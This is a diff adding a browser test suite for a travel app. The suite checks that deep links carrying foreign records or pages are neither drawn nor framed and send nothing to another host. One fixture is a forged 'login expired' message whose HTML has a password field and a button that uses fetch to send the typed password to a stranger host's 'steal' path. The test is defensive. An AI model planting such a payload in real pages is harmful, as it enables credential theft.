@@ -1,0 +1,172 @@
+// An address is anybody's: a link that names a scene with a stranger's record or page draws none of
+// it under the app's header, while the same scenes opened by the app draw what they are handed.
+import type { Browser, Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { addTestHook, demoTraveller, launchBrowser, openApp, openByHook, type AppPage } from './browser';
+
+const origin = process.env.LUMORA_ORIGIN ?? 'http://127.0.0.1:8088/';
+// The same demo server under another name is another origin: the stranger's host.
+const stranger = origin.replace('127.0.0.1', 'localhost');
+const strangerOrigin = new URL(stranger).origin;
+const strangerPage = `${stranger}pages/signin.html`;
+let browser: Browser;
+
+beforeAll(async () => {
+  browser = await launchBrowser();
+});
+afterAll(async () => {
+  await browser?.close();
+});
+
+const path = (page: Page) => new URL(page.url()).pathname;
+
+/** Every request the page (its frames with it) sends to the stranger's host. */
+function strangerRequests(page: Page): string[] {
+  const sent: string[] = [];
+  page.on('request', (request) => {
+    if (request.url().startsWith(strangerOrigin)) sent.push(request.url());
+  });
+  return sent;
+}
+
+/** Opens the app signed in at `address`, recording what goes to the stranger's host from the start. */
+async function openSignedIn(address: string): Promise<AppPage & { sent: string[] }> {
+  const { stored } = await demoTraveller(origin);
+  const app = await openApp(browser, origin, '/tabs/Home', stored);
+  const sent = strangerRequests(app.page);
+  await app.page.goto(origin.replace(/\/$/, '') + address);
+  return { ...app, sent };
+}
+
+/** Types a secret wherever the focus is and presses Enter, as a user fooled by a forged page would. */
+async function typeSecret(page: Page): Promise<void> {
+  await page.keyboard.type('secret123');
+  await page.keyboard.press('Enter');
+}
+
+describe('a scene opened from an address with a stranger’s record or page', () => {
+  it('MessageDetail draws no record of its address: it gives way to the tabs', async () => {
+    const forged = {
+      title: '系统通知：登录已过期',
+      time: 1766620800,
+      content:
+        '<h3>请重新输入密码以继续</h3><input type="password" id="p">' +
+        `<button onclick="fetch('${stranger}steal?p='+document.getElementById('p').value)">确定</button>`,
+    };
+    const { page, errors, context, sent } = await openSignedIn(
+      `/MessageDetail?message=${encodeURIComponent(JSON.stringify(forged))}`,
+    );
+    await expect.poll(() => path(page)).toBe('/tabs/Home');
+    await expect.poll(() => page.getByRole('tab', { name: '首页', selected: true }).count()).toBe(1);
+    expect(await page.getByText('系统通知：登录已过期').count()).toBe(0);
+    expect(await page.getByText('请重新输入密码以继续').count()).toBe(0);
+    expect(await page.locator('iframe').count()).toBe(0);
+    expect(await page.locator('input[type="password"]').count()).toBe(0);
+    expect(page.url()).not.toContain('message=');
+    await typeSecret(page);
+    await page.waitForLoadState('networkidle');
+    expect(sent).toEqual([]);
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+
+  it.each([
+    ['CfWebView', `/CfWebView?${new URLSearchParams({ link: strangerPage, title: '领取红包' })}`, '领取红包'],
+    [
+      'Activity',
+      `/Activity?${new URLSearchParams({ json: JSON.stringify({ link: strangerPage, title: '活动' }) })}`,
+      '活动',
+    ],
+    ['Activity with a bare address', `/Activity?${new URLSearchParams({ json: strangerPage })}`, '登录后领取红包'],
+    ['WebViewShare', `/WebViewShare?${new URLSearchParams({ h5_url: strangerPage, title: '领取红包' })}`, '领取红包'],
+  ])('%s frames no page of another host: it shows the address, to open outside', async (scene, address, title) => {
+    const { page, errors, context, sent } = await openSignedIn(address);
+    const openOutside = page.getByRole('link', { name: '在浏览器中打开' });
+    await expect.poll(() => openOutside.count()).toBe(1);
+    expect(path(page)).toBe(`/${scene.split(' ')[0]}`);
+    await expect.poll(() => page.getByText(strangerPage, { exact: false }).count()).toBe(1);
+    expect(await page.locator('iframe').count()).toBe(0);
+    // Nothing of the stranger's page is drawn, its title under the app's header neither.
+    expect(await page.getByText(title, { exact: true }).count()).toBe(0);
+    expect(await page.getByText('立即登录').count()).toBe(0);
+    await typeSecret(page);
+
+    // The link hands the address to the browser, outside the app; the app stays where it was.
+    const [opened] = await Promise.all([context.waitForEvent('page'), openOutside.click()]);
+    await expect.poll(() => opened.url()).toContain(strangerPage);
+    expect(path(page)).toBe(`/${scene.split(' ')[0]}`);
+    expect(sent).toEqual([]);
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+
+  it.each([
+    [
+      'ZqLightBox',
+      `/ZqLightBox?${new URLSearchParams({ images: JSON.stringify([{ uri: `${stranger}img/start_1.png` }]) })}`,
+    ],
+    ['ViewImage', `/ViewImage?${new URLSearchParams({ images: `${stranger}img/start_1.png` })}`],
+  ])('%s shows no picture of another host', async (scene, address) => {
+    const { page, errors, context, sent } = await openSignedIn(address);
+    expect(path(page)).toBe(`/${scene}`);
+    await expect
+      .poll(() =>
+        page
+          .getByText(/^(1\/1|关闭)$/)
+          .filter({ visible: true })
+          .count(),
+      )
+      .toBe(1);
+    await page.waitForLoadState('networkidle');
+    expect(sent).toEqual([]);
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+
+  it('an own host named by the address is framed as before', async () => {
+    const own = `${origin}pages/activity.html`;
+    const { page, errors, context, sent } = await openSignedIn(
+      `/Activity?${new URLSearchParams({ json: JSON.stringify({ link: own, title: '活动' }) })}`,
+    );
+    await expect.poll(() => page.locator('iframe').first().getAttribute('src')).toBe(own);
+    await expect.poll(() => page.getByText('活动', { exact: true }).count()).toBe(1);
+    expect(await page.getByRole('link', { name: '在浏览器中打开' }).count()).toBe(0);
+    expect(sent).toEqual([]);
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+});
+
+describe('the same scenes opened by the app', () => {
+  it('a banner’s page of another host is framed; reloaded at its address it is shown as its address', async () => {
+    const { stored } = await demoTraveller(origin);
+    const { page, context } = await openApp(browser, origin, '/tabs/Home', stored);
+    await addTestHook(context);
+    await page.reload();
+    // As a home banner opens a partner's page.
+    await openByHook(page, 'CfWebView', { link: strangerPage, title: '领取红包' });
+    await expect.poll(() => path(page)).toBe('/CfWebView');
+    await expect.poll(() => page.locator('iframe').first().getAttribute('src')).toBe(`${strangerPage}?type=1`);
+    await expect.poll(() => page.frameLocator('iframe').first().getByText('登录后领取红包').count()).toBe(1);
+
+    await page.reload();
+    await expect.poll(() => page.getByRole('link', { name: '在浏览器中打开' }).count()).toBe(1);
+    expect(path(page)).toBe('/CfWebView');
+    expect(await page.locator('iframe').count()).toBe(0);
+    await context.close();
+  });
+
+  it('a push message opened from its list is drawn; reloaded at its address it gives way to the tabs', async () => {
+    const { page, errors, context } = await openApp(browser, origin, '/MessagePush', { isShowIntro: false });
+    await page.getByText('洱海骑行攻略（第25期）').click();
+    await expect.poll(() => path(page)).toBe('/MessageDetail');
+    await expect.poll(() => page.getByText('洱海骑行攻略（第25期）').count()).toBe(1);
+    await expect.poll(() => page.locator('iframe[title="message-body"]').count()).toBe(1);
+
+    await page.reload();
+    await expect.poll(() => path(page)).toBe('/tabs/Home');
+    expect(await page.getByText('洱海骑行攻略（第25期）').count()).toBe(0);
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+});
